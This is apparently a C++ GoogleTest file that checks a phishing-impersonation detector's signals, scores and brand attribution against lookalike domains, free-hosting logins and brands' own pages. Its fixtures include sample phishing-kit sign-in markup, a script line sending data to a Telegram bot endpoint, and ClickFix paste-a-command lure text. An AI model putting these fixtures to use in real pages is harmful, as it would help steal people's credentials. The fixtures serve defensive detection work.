#include <gtest/gtest.h>

#include <algorithm>
#include <set>
#include <string>

#include "analysis/core/builder_data.h"
#include "analysis/impersonation/brand_claims.h"
#include "analysis/impersonation/brand_data.h"
#include "analysis/impersonation/spoof.h"
#include "analysis/impersonation/spoof_host.h"
#include "html/document.h"
#include "page_helpers.h"
#include "text/confusable.h"
#include "text/unicode.h"
#include "url/site.h"

namespace quorvel::analysis::testing {
namespace {

// Rows added after the first 81.
constexpr std::size_t kWorldBrands = 406;

std::vector<std::string> signal_ids(const SpoofAssessment& s) {
  std::vector<std::string> out;
  for (const EvidenceItem& i : s.signals) out.emplace_back(i.id);
  return out;
}

std::vector<int> signal_weights(const SpoofAssessment& s) {
  std::vector<int> out;
  for (const EvidenceItem& i : s.signals) out.push_back(i.weight);
  return out;
}

struct SpoofCase {
  std::string name;
  Page page;
  std::vector<std::string> ids;  // in sorted order
  std::vector<int> weights;
  uint8_t level;
  uint8_t score;
  std::optional<std::string> brand = std::nullopt;
};
void PrintTo(const SpoofCase& c, std::ostream* os) { *os << c.name; }

class Impersonation : public ::testing::TestWithParam<SpoofCase> {};

TEST_P(Impersonation, SignalsLevelScoreAndBrand) {
  const SpoofCase& c = GetParam();
  SpoofAssessment s = analyze(c.page).spoof;
  EXPECT_EQ(signal_ids(s), c.ids);
  EXPECT_EQ(signal_weights(s), c.weights);
  EXPECT_EQ(s.level, c.level);
  EXPECT_EQ(s.score, c.score);
  EXPECT_EQ(s.warn, c.level == 2);
  EXPECT_EQ(s.brand, c.brand);
  for (const EvidenceItem& i : s.signals) {
    EXPECT_EQ(i.category, EvidenceCategory::impersonation);
    EXPECT_FALSE(i.builder);
  }
}

const std::string kPassword = "<form><input type=\"password\" name=\"pw\"></form>";
std::string words(int n) {
  std::string out;
  for (int i = 0; i < n; ++i) out += "word ";
  return out;
}

INSTANTIATE_TEST_SUITE_P(
    WorkedValues, Impersonation,
    ::testing::Values(
        SpoofCase{"lookalike on another domain with a password",
                  {doc("", kPassword), "https://paypal.shop/signin"},
                  {"lookalike_domain", "credential_fields"}, {40, 5}, 2, 95, "PayPal"},
        SpoofCase{"exfiltration endpoint alone",
                  {doc("<script>fetch('https://api.telegram.org/bot123:abc/sendMessage')</script>", "")},
                  {"exfil"}, {45}, 1, 68},
        SpoofCase{"exfiltration with a password is high",
                  {doc("<script>fetch('https://api.telegram.org/bot123:abc/sendMessage')</script>", kPassword)},
                  {"exfil", "credential_fields"}, {45, 5}, 2, 95},
        SpoofCase{"seed phrase with its credential field",
                  {doc("", "<input name=\"mnemonic\">")}, {"seed_phrase", "credential_fields"}, {25, 5}, 1, 55},
        SpoofCase{"credential field and a form posting elsewhere",
                  {doc("", "<form action=\"https://collect.example.net/p\"><input type=password></form>")},
                  {"cross_origin_form", "credential_fields"}, {10, 5}, 0, 30},
        SpoofCase{"brand claimed without credentials", {doc("<title>PayPal</title>", "")}, {"brand_mismatch"}, {8},
                  0, 18},
        SpoofCase{"own domain naming another brand",
                  {doc("<title>Sign in to Microsoft</title>", kPassword), "https://accounts.google.com/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"sign-in form on free hosting",
                  {doc("", kPassword), "https://harbor-notes.netlify.app/"},
                  {"free_host_login", "credential_fields"}, {15, 5}, 0, 30},
        SpoofCase{"free hosting with a risky word",
                  {doc("", kPassword), "https://login-portal.netlify.app/"},
                  {"free_host_login", "risky_subdomain", "credential_fields"}, {15, 10, 5}, 1, 55},
        SpoofCase{"free hosting with a brand in the title",
                  {doc("<title>PayPal</title>", kPassword), "https://harbor-notes.netlify.app/"},
                  {"brand_mismatch", "free_host_login", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"brand only in the body claims nothing", {doc("", "<p>Pay with PayPal or paypal today</p>")}, {},
                  {}, 0, 0},
        SpoofCase{"captcha on an almost empty free-hosting page",
                  {doc("<script src=\"https://www.google.com/recaptcha/api.js\"></script>", words(59)),
                   "https://a-site.pages.dev/"},
                  {"captcha_gate"}, {10}, 0, 22},
        SpoofCase{"captcha with sixty words", {doc("<script src=\"https://js.hcaptcha.com/1/api.js\"></script>", words(60)),
                                               "https://a-site.pages.dev/"},
                  {}, {}, 0, 0},
        SpoofCase{"captcha off free hosting",
                  {doc("<script src=\"https://www.google.com/recaptcha/api.js\"></script>", words(3))}, {}, {}, 0, 0},
        SpoofCase{"run dialog and paste without verification",
                  {doc("", "<p>Press Win+R and paste the line</p>")}, {}, {}, 0, 0},
        SpoofCase{"clickfix", {doc("", "<p>Press Win+R, paste the line and press Enter to verify you are human</p>")},
                  {"clickfix"}, {60}, 2, 95},
        SpoofCase{"hidden password is no field", {doc("", "<input type=hidden name=password>")}, {}, {}, 0, 0},
        SpoofCase{"lookalike and a different claimed brand",
                  {doc("<title>Netflix</title>", kPassword), "https://paypal.shop/"},
                  {"lookalike_domain", "brand_mismatch", "credential_fields"}, {40, 25, 5}, 2, 95, "PayPal"},
        SpoofCase{"combo domain with credentials",
                  {doc("", kPassword), "https://paypal-secure.com/"},
                  {"combo_domain", "risky_subdomain", "credential_fields"}, {20, 10, 5}, 1, 58, "PayPal"}),
    [](const auto& info) {
      std::string out;
      for (char ch : info.param.name) out += std::isalnum(static_cast<unsigned char>(ch)) ? ch : '_';
      return out;
    });

// Phishing kits at an ordinary address: what they claim and ask for, however they write it.
const std::string kKitUrl = "https://secure-portal.example.net/";
const std::vector<std::string> kClaimWithPassword = {"brand_mismatch", "credential_fields"};
const std::vector<int> kClaimWithPasswordWeights = {25, 5};

const std::vector<std::string> kClaimWithOtp = {"brand_mismatch", "credential_fields"};
// A bank card with its name above a phone-number form that sends a code.
const std::string kPhoneKit =
    "<div class=\"card\"><h2>Log on to CommBank</h2><form action=\"/next\"><label for=\"m\">Mobile number</label>"
    "<input id=\"m\" type=\"tel\" name=\"msisdn\"><button>Send code</button></form></div>";
// Six one-digit boxes under a brand mark named only by its alt text.
const std::string kCodeBoxesKit =
    "<div class=\"box\"><div><img src=\"/img/m.png\" alt=\"Nubank\"></div><form><p>Digite o c\u00f3digo</p>"
    "<input maxlength=\"1\" inputmode=\"numeric\"><input maxlength=\"1\" inputmode=\"numeric\">"
    "<input maxlength=\"1\" inputmode=\"numeric\"><input maxlength=\"1\" inputmode=\"numeric\">"
    "<input maxlength=\"1\" inputmode=\"numeric\"><input maxlength=\"1\" inputmode=\"numeric\"></form></div>";

INSTANTIATE_TEST_SUITE_P(
    KitClaims, Impersonation,
    ::testing::Values(
        SpoofCase{"title pushed into the body by a malformed noscript",
                  {"<!doctype html><html><head><noscript><img src=\"x.gif\"></noscript><title>Microsoft account"
                   "</title></head><body>" + kPassword + "</body></html>",
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Microsoft"},
        SpoofCase{"text input named password",
                  {doc("<title>Netflix</title>", "<form><input type=\"text\" name=\"password\"></form>"), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Netflix"},
        SpoofCase{"untyped input labelled passcode",
                  {doc("<title>Paytm</title>", "<form><label for=\"p\">Enter Passcode</label><input id=\"p\"></form>"),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Paytm"},
        SpoofCase{"input inside a password label",
                  {doc("<title>Yandex ID</title>", "<form><label>Password <input type=\"tel\"></label></form>"),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Yandex"},
        SpoofCase{"logo file name names the brand",
                  {doc("", "<img class=\"logo\" src=\"/assets/microsoft_logo.svg\">" + kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Microsoft"},
        SpoofCase{"logo alt text names a new brand",
                  {doc("", "<img src=\"/i/a.png\" alt=\"PlayStation logo\">" + kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "PlayStation"},
        SpoofCase{"Subito kit named by its domain in the title",
                  {doc("<title>Accesso area riservata - Subito.it</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Subito"},
        SpoofCase{"Proton Mail kit", {doc("<title>Proton Mail: Sign in</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Proton Mail"},
        SpoofCase{"Twitch kit on free hosting", {doc("<h1>Log in to Twitch</h1>", kPassword), "https://tw-x.pages.dev/"},
                  {"brand_mismatch", "free_host_login", "credential_fields"}, {25, 15, 5}, 2, 95, "Twitch"},
        SpoofCase{"heading in the card's own box above the form's box",
                  {doc("", "<div class=\"form\"><div class=\"m-header\"><h3>Quora Security Check</h3></div>"
                           "<p>Enter your password</p><div class=\"login-form\">" + kPassword + "</div></div>"),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Quora"},
        SpoofCase{"brand written in two words",
                  {doc("<title>Tik Tok Followers</title>", "<h1>Login</h1>" + kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "TikTok"},
        SpoofCase{"WordPress.com kit", {doc("<title>Log In \u2039 WordPress.com</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "WordPress.com"},
        SpoofCase{"a self-hosted blog's own sign-in names its software, not the service",
                  {doc("<title>Log In \u2039 Harbour Club \u2014 WordPress</title>",
                       "<h1 class=\"wp-login-logo\"><a href=\"https://wordpress.org/\">Powered by WordPress</a></h1>" +
                           kPassword),
                   "https://wordpress.harbourclub.org.uk/wp-login.php"},
                  {"credential_fields"}, {5}, 0, 12},
        // Where a site names itself decides which brand it claims; the fields' wording is read only when those
        // places name none.
        SpoofCase{"a Dropbox kit that asks for a mail login",
                  {doc("<title>Dropbox - Sign in</title>",
                       "<form><p>Sign in with your email provider</p><input name=\"e\" placeholder=\"Gmail address\">"
                       "<input type=\"password\" placeholder=\"Gmail password\"><input name=\"r\" "
                       "placeholder=\"Gmail recovery address\"></form>"),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Dropbox"},
        SpoofCase{"Stack Overflow kit", {doc("<title>Log In - Stack Overflow</title>", kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Stack Overflow"},
        // Where a page's links and addresses point claims nothing: a self-hosted product links home to its
        // maker's site on every page.
        SpoofCase{"a canonical address on a brand's site claims nothing",
                  {doc("<title>Sign In</title><link rel=\"canonical\" href=\"https://store.steampowered.com/login/\">",
                       kPassword),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"the same page on the brand's own site",
                  {doc("<title>Sign In</title><link rel=\"canonical\" href=\"https://store.steampowered.com/login/\">",
                       kPassword),
                   "https://store.steampowered.com/login/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"an article whose canonical address is on a brand's site asks for nothing",
                  {doc("<title>Release notes</title><meta property=\"og:url\" content=\"https://www.mediafire.com/blog/\">",
                       "<article><h1>Release notes</h1><p>Faster uploads.</p></article>"),
                   kKitUrl},
                  {}, {}, 0, 0},
        SpoofCase{"Pinterest lookalike", {doc("", kPassword), "https://pinterest-login.com/"},
                  {"combo_domain", "risky_subdomain", "credential_fields"}, {20, 10, 5}, 1, 58, "Pinterest"},
        // Sign-in by phone number or one-time code, for brands named only by the form's heading, a brand
        // mark above the form or the title.
        SpoofCase{"phone-number sign-in under a form heading", {doc("", kPhoneKit), kKitUrl}, kClaimWithOtp,
                  kClaimWithPasswordWeights, 1, 55, "Commonwealth Bank"},
        SpoofCase{"split one-time code under a brand mark", {doc("", kCodeBoxesKit), "http://127.0.0.2:8080/verify"},
                  kClaimWithOtp, kClaimWithPasswordWeights, 1, 55, "Nubank"},
        SpoofCase{"numeric code field under a brand title",
                  {doc("<title>Bank of Ireland | Verify</title>",
                       "<form><label for=\"c\">Enter the code we sent you</label>"
                       "<input id=\"c\" name=\"c\" inputmode=\"numeric\" maxlength=\"6\"></form>"),
                   kKitUrl},
                  kClaimWithOtp, kClaimWithPasswordWeights, 1, 55, "Bank of Ireland"},
        SpoofCase{"the same phone sign-in on the brand's own domain", {doc("", kPhoneKit), "https://www.commbank.com.au/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"the same code boxes on the brand's own domain", {doc("", kCodeBoxesKit), "https://nubank.com.br/"},
                  {"credential_fields"}, {5}, 0, 12},
        // A sign-in step of one field: the code it names, the code its form says is sent; an identifier step
        // and a phone field are no credential; brands named by a wordmark written as text.
        SpoofCase{"one code field of a sign-in step",
                  {doc("<title>Facebook</title>", "<form><input type=\"text\" name=\"approvals_code\" "
                                                   "placeholder=\"Login code\"><button>Continue</button></form>"),
                   kKitUrl},
                  kClaimWithOtp, kClaimWithPasswordWeights, 1, 55, "Facebook"},
        SpoofCase{"one field of a form that sends a code",
                  {doc("<title>TikTok</title>", "<form><input name=\"username\"><button>Send OTP</button></form>"),
                   kKitUrl},
                  kClaimWithOtp, kClaimWithPasswordWeights, 1, 55, "TikTok"},
        SpoofCase{"identifier step naming the phone",
                  {doc("<title>Gmail</title>", "<form><p>Sign in</p><p>Email or phone</p><input type=\"email\" "
                                                "name=\"email\"><input type=\"submit\" value=\"Next\"></form>"),
                   kKitUrl},
                  {"sign_in_next_step", "brand_mismatch"}, {15, 8}, 1, 55, "Google"},
        SpoofCase{"a call-back form of a name and a phone number",
                  {doc("<title>Swiggy partner offers</title>",
                       "<form><input name=\"name\" placeholder=\"Your name\"><input type=\"tel\" name=\"phone\" "
                       "placeholder=\"IN +91\"><button>Request a call</button></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"wordmark written as text in the header",
                  {doc("", "<header><span class=\"logo-text\">Linkedin</span></header>" + kPassword), kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "LinkedIn"},
        SpoofCase{"a logo linking to a brand's site claims nothing",
                  {doc("", "<div class=\"Icon--logo\"><a href=\"https://twitter.com\"><img alt=\"twitter\" "
                           "src=\"\"></a></div>" + kPassword),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"logo file named by the brand's compact name",
                  {doc("", "<div id=\"login\"><img src=\"https://upload.example.org/2000px-Netflix_logo.svg.png\">"
                           "</div>" + kPassword),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Netflix"},
        SpoofCase{"logo file named by a common word",
                  {doc("", "<div><img class=\"logo\" src=\"/i/apple-logo.png\"></div>" + kPassword), kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"fields that name the brand they sign in to",
                  {doc("<title>Login - Followers Pro</title>",
                       "<form><input name=\"u\" placeholder=\"Instagram Username\"><input type=\"password\" "
                       "name=\"p\" placeholder=\"Instagram Password\"></form>"),
                   kKitUrl},
                  kClaimWithPassword, kClaimWithPasswordWeights, 1, 55, "Instagram"},
        SpoofCase{"one field naming a brand is not enough",
                  {doc("<title>Join the club</title>",
                       "<form><input name=\"u\" placeholder=\"Instagram handle (optional)\"><input type=\"password\" "
                       "name=\"p\"></form>"),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a home router's own sign-in page",
                  {doc("<title>D-LINK SYSTEMS, INC. | WIRELESS ROUTER | HOME</title>", kPassword), "http://192.168.0.1/"},
                  {"credential_fields"}, {5}, 0, 12},
        // The same shapes on ordinary pages: a code that signs nobody in, a newsletter, a form around a whole
        // page, a slogan in the header, a partner logo below the form, and the brand's own site.
        SpoofCase{"one promo code field",
                  {doc("<title>Starbucks</title>", "<form><input name=\"p\" placeholder=\"Promo code\"></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"newsletter form of one email field",
                  {doc("<title>Swiggy</title>", "<form><p>Weekly offers in your inbox</p><input type=\"email\" "
                                                 "name=\"email\"><button>Subscribe</button></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"newsletter form that mentions the mobile app",
                  {doc("<title>Swiggy</title>", "<form><p>Get the link to our mobile app</p><input type=\"email\" "
                                                 "name=\"email\"><button>Send</button></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"a code field outside any form",
                  {doc("<title>Swiggy</title>", "<input name=\"code\" placeholder=\"Code\">"), kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"one field in a form around a whole page",
                  {doc("", "<form><p>" + words(900) + " send code</p><input name=\"q\"></form>"), kKitUrl},
                  {}, {}, 0, 0},
        SpoofCase{"slogan in the header logo box",
                  {doc("", "<header><div class=\"logo-area\">Linkedin tips, tricks and news for every job seeker"
                           "</div></header>" + kPassword),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"partner logo below the form",
                  {doc("", kPassword + "<a href=\"https://twitter.com\"><img class=\"logo\" alt=\"twitter\"></a>"),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"the logo link home on the brand's own site",
                  {doc("", "<div class=\"Icon--logo\"><a href=\"https://twitter.com\"><img alt=\"twitter\" "
                           "src=\"\"></a></div>" + kPassword),
                   "https://twitter.com/login"},
                  {"credential_fields"}, {5}, 0, 12},
        // The first step of a sign-in names the brand; the secret is asked for on the next page.
        SpoofCase{"e-mail step of a sign-in",
                  {doc("<title>Instagram</title>", "<form action=\"next.php\"><input type=\"email\" name=\"email\">"
                                                  "<button>Next</button></form>"),
                   kKitUrl},
                  {"sign_in_next_step", "brand_mismatch"}, {15, 8}, 1, 55, "Instagram"},
        SpoofCase{"an article that tells the reader to sign in",
                  {doc("<title>How to log in to your Instagram account</title>",
                       "<div>Please Login To Your Instagram Account.</div><a href=\"index2.html\">Log In</a>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"a newsletter form under a brand's name",
                  {doc("<title>Notes on Google Fonts</title>",
                       "<form><input type=\"email\" name=\"email\"><button>Subscribe</button></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        // A sign-in page that names no brand we know, showing the icon of the site it was copied from.
        SpoofCase{"another site's icon beside a password",
                  {doc("<link rel=\"icon\" href=\"http://www.cryptocoinsniper.co/members/favicon.ico\">"
                       "<title>Dashboard | Login</title>", kPassword),
                   kKitUrl},
                  {"foreign_site_icon", "credential_fields"}, {15, 5}, 1, 55},
        SpoofCase{"another site's logo beside a password",
                  {doc("", "<img src=\"https://static.v-bank.de/img/logo.png\">" + kPassword), kKitUrl},
                  {"foreign_site_icon", "credential_fields"}, {15, 5}, 1, 55},
        SpoofCase{"an icon from a library CDN beside a password",
                  {doc("<link rel=\"icon\" href=\"https://cdn.jsdelivr.net/gh/a/b/favicon.ico\">", kPassword), kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"the page's own icon beside a password",
                  {doc("<link rel=\"icon\" href=\"https://static.secure-portal.example.net/favicon.ico\">", kPassword),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"another site's icon on a page without a password",
                  {doc("<link rel=\"icon\" href=\"http://www.cryptocoinsniper.co/favicon.ico\">", "<p>News</p>"), kKitUrl},
                  {}, {}, 0, 0},
        // A contact form asks for a phone number but signs nobody in; card icons in a row are no brand mark.
        SpoofCase{"contact form with a phone field",
                  {doc("<title>Commonwealth Bank branch visits</title>",
                       "<form><input name=\"name\"><input type=\"email\" name=\"email\"><input type=\"tel\" "
                       "name=\"phone\"><textarea name=\"message\"></textarea></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"postal code and promo code fields",
                  {doc("<title>Nubank</title>", "<form><input name=\"zip\" inputmode=\"numeric\" maxlength=\"5\">"
                                                "<input name=\"promo_code\" inputmode=\"numeric\" maxlength=\"6\"></form>"),
                   kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"card icons in a checkout form",
                  {doc("", "<div class=\"checkout\"><h2>Payment</h2><form><div class=\"cards\"><img src=\"/i/paypal.svg\" "
                           "alt=\"PayPal\"><img src=\"/i/visa.svg\" alt=\"Visa\"></div>"
                           "<input autocomplete=\"cc-number\"></form></div>"),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        // What must not count.
        SpoofCase{"sign-in-with button logo", {doc("", "<form><button><img class=\"logo\" src=\"/g/google-logo.svg\">"
                                                   "</button>" + kPassword.substr(6)),
                                               kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"text input for a user name", {doc("<title>Netflix</title>", "<form><input name=\"user\"></form>"), kKitUrl},
                  {"brand_mismatch"}, {8}, 0, 18, std::nullopt},
        SpoofCase{"the real Proton sign-in", {doc("<title>Proton Mail: Sign in</title>", kPassword),
                                              "https://account.proton.me/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a WordPress.org page", {doc("<title>WordPress.org</title>", ""), "https://wordpress.org/"}, {}, {},
                  0, 0}),
    [](const auto& info) {
      std::string out;
      for (char ch : info.param.name) out += std::isalnum(static_cast<unsigned char>(ch)) ? ch : '_';
      return out;
    });

// A brand's own pages beside the kits that imitate them, each scanned at its address: a rule that catches
// the kit and holds the brand's page fails here.
const std::string kSignInForm =
    "<form action=\"/session\" method=\"post\"><input type=\"email\" name=\"email\"><input type=\"password\" "
    "name=\"password\"><button>Sign in</button></form>";
const std::string kRecaptcha = "<script src=\"https://www.google.com/recaptcha/api.js\"></script>";
// The first step of an integration's own sign-in: who the visitor is, then a button that goes on.
std::string identifier_step(const std::string& title, const std::string& button) {
  return doc("<title>" + title + "</title>",
             "<h1>" + title + "</h1><form action=\"/login\"><label for=\"e\">Email</label><input id=\"e\" "
             "type=\"email\" name=\"email\"><button>" + button + "</button></form>");
}

INSTANTIATE_TEST_SUITE_P(
    BrandsOwnPages, Impersonation,
    ::testing::Values(
        // A Pages host's site is named by the account that publishes it.
        SpoofCase{"a brand's GitHub Pages account",
                  {doc("<title>Lexical</title>", "<h1>Lexical</h1><p>An extensible text editor framework.</p>"),
                   "https://facebook.github.io/lexical/"},
                  {}, {}, 0, 0},
        SpoofCase{"Google's GitHub Pages account with a password field",
                  {doc("<title>Styleguide</title>", kPassword), "https://google.github.io/styleguide/"},
                  {"free_host_login", "credential_fields"}, {15, 5}, 0, 30},
        SpoofCase{"a demo sign-in on a brand's GitHub Pages account",
                  {doc("<title>Sign-in sample</title>", kSignInForm), "https://microsoft.github.io/auth-sample/"},
                  {"free_host_login", "credential_fields"}, {15, 5}, 0, 30},
        SpoofCase{"a brand's GitLab Pages account naming the brand",
                  {doc("<title>Google Open Source</title>", "<h1>Projects</h1>"), "https://google.gitlab.io/"},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"PayPal's GitHub Pages account", {doc("<title>PayPal Developer Docs</title>", ""), "https://paypal.github.io/"},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"Netflix's GitHub Pages account", {doc("<title>Open source</title>", "<p>Tools.</p>"), "https://netflix.github.io/"},
                  {}, {}, 0, 0},
        SpoofCase{"a Pages account one letter off a brand",
                  {doc("", kPassword), "https://paypa1.github.io/"},
                  {"lookalike_domain", "free_host_login", "credential_fields"}, {40, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"a brand's name and a risky word as a Pages account",
                  {doc("", kPassword), "https://paypal-login.github.io/"},
                  {"combo_domain", "free_host_login", "risky_subdomain", "credential_fields"}, {20, 15, 10, 5}, 1,
                  69, "PayPal"},
        SpoofCase{"a kit on another account's Pages site naming the brand",
                  {doc("<title>PayPal: Log in</title>", kPassword), "https://harbor-notes.github.io/"},
                  {"brand_mismatch", "free_host_login", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        // A brand's name under the country codes it holds is its own; under one it does not, a look-alike.
        SpoofCase{"PayPal's German site", {doc("<title>PayPal: Einloggen</title>", kSignInForm), "https://www.paypal.de/signin"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"Microsoft's German site",
                  {doc("<title>Sign in to your Microsoft account</title>", kSignInForm), "https://www.microsoft.de/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"Adobe's French site", {doc("<title>Adobe ID</title>", kSignInForm), "https://www.adobe.fr/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"Netflix's French site", {doc("<title>Netflix</title>", kSignInForm), "https://www.netflix.fr/login"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"Apple's British site", {doc("<title>Sign in with your Apple ID</title>", kSignInForm),
                                           "https://www.apple.co.uk/"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a brand's name under a free country code",
                  {doc("<title>PayPal: Einloggen</title>", kSignInForm), "https://www.paypal.tk/signin"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"a brand's name under the typing slip of com",
                  {doc("<title>Netflix</title>", kSignInForm), "https://www.netflix.cm/login"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "Netflix"},
        SpoofCase{"a brand's name under a private registry's com. of a country",
                  {doc("<title>PayPal: Einloggen</title>", kSignInForm), "https://www.paypal.com.de/signin"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "PayPal"},
        SpoofCase{"a brand's name under a private registry's co. of a country",
                  {doc("<title>Netflix</title>", kSignInForm), "https://netflix.co.no/login"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "Netflix"},
        SpoofCase{"Amazon's Brazilian site under its country's commercial second level",
                  {doc("<title>Amazon.com.br: Fazer login</title>", kSignInForm), "https://www.amazon.com.br/ap/signin"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"PayPal's Australian site under its country's commercial second level",
                  {doc("<title>Log in to your PayPal account</title>", kSignInForm), "https://www.paypal.com.au/signin"},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"a brand's name under a country code it is not known to hold",
                  {doc("<title>Coinbase</title>", kSignInForm), "https://www.coinbase.de/"},
                  {"brand_mismatch", "lookalike_domain", "credential_fields"}, {25, 15, 5}, 2, 95, "Coinbase"},
        // Google's user-content hosts serve any site's uploads.
        SpoofCase{"a sign-in page whose logo is on Google's user-content host",
                  {doc("<title>Sign in</title><link rel=\"icon\" href=\"https://lh3.googleusercontent.com/a/icon=s32\">",
                       "<img class=\"logo\" src=\"https://lh3.googleusercontent.com/d/logo\">" + kSignInForm),
                   kKitUrl},
                  {"credential_fields"}, {5}, 0, 12},
        SpoofCase{"the same page with its logo on another site",
                  {doc("<title>Sign in</title>", "<img class=\"logo\" src=\"https://static.line-apps.com/img/logo.png\">" +
                                                     kSignInForm),
                   kKitUrl},
                  {"foreign_site_icon", "credential_fields"}, {15, 5}, 1, 55},
        // "for <brand>" names a product that works with the brand.
        SpoofCase{"an integration's login for Shopify",
                  {identifier_step("Log in to Acme Reviews for Shopify", "Next"), "https://app.acme-reviews.com/login"},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"an integration's login for Slack",
                  {identifier_step("Sign in to Standup Bot for Slack", "Continue"), "https://standupbot.io/login"},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"an integration's login for Google Workspace",
                  {identifier_step("Log in to Mailtrack for Google Workspace", "Sign in"), "https://mailtrack.example.com/"},
                  {"brand_mismatch"}, {8}, 0, 18},
        SpoofCase{"the first step of a Shopify kit",
                  {identifier_step("Log in to Shopify", "Next"), kKitUrl},
                  {"sign_in_next_step", "brand_mismatch"}, {15, 8}, 1, 55, "Shopify"},
        SpoofCase{"the first step of a kit that logs in for the brand",
                  {identifier_step("Login for PayPal", "Continue"), kKitUrl},
                  {"sign_in_next_step", "brand_mismatch"}, {15, 8}, 1, 55, "PayPal"},
        SpoofCase{"the first step of a kit that signs up for the brand",
                  {identifier_step("Sign up for Twitter", "Next"), kKitUrl},
                  {"sign_in_next_step", "brand_mismatch"}, {15, 8}, 1, 55, "X (Twitter)"},
        // A CAPTCHA alone, or beside free hosting, is on countless genuine forms.
        SpoofCase{"a blog's sign-in behind a CAPTCHA on free hosting",
                  {doc("<title>Log In \u2039 Harbour Club \u2014 WordPress</title>" + kRecaptcha, kSignInForm),
                   "https://harbourclub.azurewebsites.net/wp-login.php"},
                  {"free_host_login", "captcha_gate", "credential_fields"}, {15, 10, 5}, 0, 30},
        SpoofCase{"a lost-password page behind a CAPTCHA on a Pages account",
                  {doc("<title>Reset your password</title>" + kRecaptcha,
                       "<form action=\"/reset\"><input type=\"email\" name=\"email\"><button>Send link</button></form>"),
                   "https://mara.github.io/files/reset.html"},
                  {"captcha_gate"}, {10}, 0, 22},
        SpoofCase{"a file manager's app shell behind a CAPTCHA on a Pages account",
                  {doc("<title>Files</title>" + kRecaptcha,
                       "<div id=\"app\"></div><script type=\"module\" src=\"/assets/index-a1.js\"></script>"),
                   "https://mara.github.io/files/"},
                  {"captcha_gate"}, {10}, 0, 22},
        SpoofCase{"a CAPTCHA on free hosting in front of a brand",
                  {doc("<title>Microsoft account</title>" + kRecaptcha, "<p>Checking your browser</p>"),
                   "https://harbor-notes.pages.dev/"},
                  {"captcha_gate", "brand_mismatch"}, {10, 8}, 1, 55},
        SpoofCase{"a CAPTCHA on free hosting under account-security words",
                  {doc(kRecaptcha, "<p>Checking your browser</p>"), "https://verify-account.pages.dev/"},
                  {"risky_subdomain", "captcha_gate"}, {10, 10}, 1, 55},
        // Brands kits name that the table lacked, and the account a page signs in to.
